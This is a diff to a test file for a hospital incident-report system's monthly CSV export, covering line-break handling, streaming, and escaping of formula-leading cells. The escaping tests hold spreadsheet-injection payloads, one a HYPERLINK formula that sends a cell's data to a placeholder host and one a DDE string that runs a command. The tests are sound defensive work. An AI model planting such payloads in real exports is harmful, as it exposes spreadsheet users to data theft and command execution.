@@ -1,4 +1,6 @@
 // What the risk matrix adds to the report records, and the month's recapitulation.
+import { parse } from 'csv-parse/sync';
+
 import {
   type Call,
   client,
@@ -150,6 +152,88 @@ describe("the month's recapitulation", () => {
     // A form sends line breaks as CR LF; the file keeps them inside the quoted field.
     expect(res.text).toMatch(/"Jatuh, lalu ""pingsan""\r?\nbaris kedua 😷"/);
     expect(res.text).toContain(',dalam antrian,,,merah,');
+  });
+
+  /** The month's file read back as a spreadsheet would: its records, header first. */
+  async function recapRecords(): Promise<string[][]> {
+    const res = await call('GET', path(), { token: admin.token });
+    expect(res.status).toBe(200);
+    // A spreadsheet ends a row at any line break outside quotes, not only at CR LF.
+    return parse(res.text, { bom: true, record_delimiter: ['\r\n', '\n', '\r'] });
+  }
+
+  it('keeps every line break inside its field, LF, CR and CR LF alike', async () => {
+    const texts = {
+      insiden: 'Pasien jatuh\nbaris kedua',
+      kronologis_insiden: 'Pagi hari\rlalu siang',
+      tindak_lanjut_setelah_kejadian_dan_hasil: 'Diperiksa\r\nlalu dirawat',
+    };
+    for (let i = 0; i < 3; i++) {
+      const id = await report({});
+      // As a phone sends them: a form in a browser would turn each into CR LF on the way.
+      backend.db
+        .prepare(
+          `UPDATE reports SET insiden = ?, kronologis_insiden = ?,
+           tindak_lanjut_setelah_kejadian_dan_hasil = ? WHERE id = ?`,
+        )
+        .run(
+          texts.insiden,
+          texts.kronologis_insiden,
+          texts.tindak_lanjut_setelah_kejadian_dan_hasil,
+          id,
+        );
+    }
+    const [header, ...rows] = await recapRecords();
+    expect(rows).toHaveLength(3);
+    for (const row of rows) {
+      expect(row).toHaveLength(header.length);
+      expect(row[header.indexOf('Insiden')]).toBe(texts.insiden);
+      expect(row[header.indexOf('Kronologis Insiden')]).toBe(texts.kronologis_insiden);
+    }
+    expect(rows[0]).toContain(texts.tindak_lanjut_setelah_kejadian_dan_hasil);
+  });
+
+  it.each([
+    ['a formula', '=HYPERLINK("http://contoh.invalid/?d="&B2,"Klik")'],
+    ['a plus', '+62 812'],
+    ['a minus', '-1+1'],
+    ['an at sign', '@SUM(1+1)*cmd|"/c calc"!A0'],
+    ['a tab', '\t=1+1'],
+    ['a carriage return', '\r=1+1'],
+    ['a full-width equals sign', '\uff1d1+1'],
+    ['a full-width plus', '\uff0b1'],
+    ['a full-width minus', '\uff0d1'],
+    ['a full-width at sign', '\uff20A1'],
+  ])('writes a text that starts with %s as text, behind an apostrophe', async (_, text) => {
+    const id = await report({});
+    backend.db.prepare('UPDATE reports SET nama_pasien = ? WHERE id = ?').run(text, id);
+    const [header, row] = await recapRecords();
+    expect(row[header.indexOf('Nama Pasien')]).toBe(`'${text}`);
+    expect(row[0]).toBe(String(id));
+  });
+
+  it('writes a month larger than one read of the database whole, each report once and in order', async () => {
+    const first = await report({});
+    // 600 more of the same report, straight into the database.
+    const columns = backend.db
+      .prepare<[], { name: string }>("SELECT name FROM pragma_table_info('reports')")
+      .all()
+      .map((c) => c.name)
+      .filter((c) => c !== 'id');
+    const copy = backend.db.prepare(
+      `INSERT INTO reports (${columns.join(', ')}) SELECT ${columns.join(', ')} FROM reports WHERE id = ?`,
+    );
+    backend.db.transaction(() => {
+      for (let i = 0; i < 600; i++) copy.run(first);
+    })();
+    const res = await call('GET', path(), { token: admin.token });
+    // Written as it is read: no length known beforehand.
+    expect(res.headers.get('transfer-encoding')).toBe('chunked');
+    const [, ...rows] = parse(res.text, { bom: true }) as string[][];
+    const ids = rows.map((r) => Number(r[0]));
+    expect(ids).toHaveLength(601);
+    expect(ids).toEqual([...ids].sort((a, b) => a - b));
+    expect(new Set(ids).size).toBe(601);
   });
 
   it('holds the header alone for a month without reports', async () => {
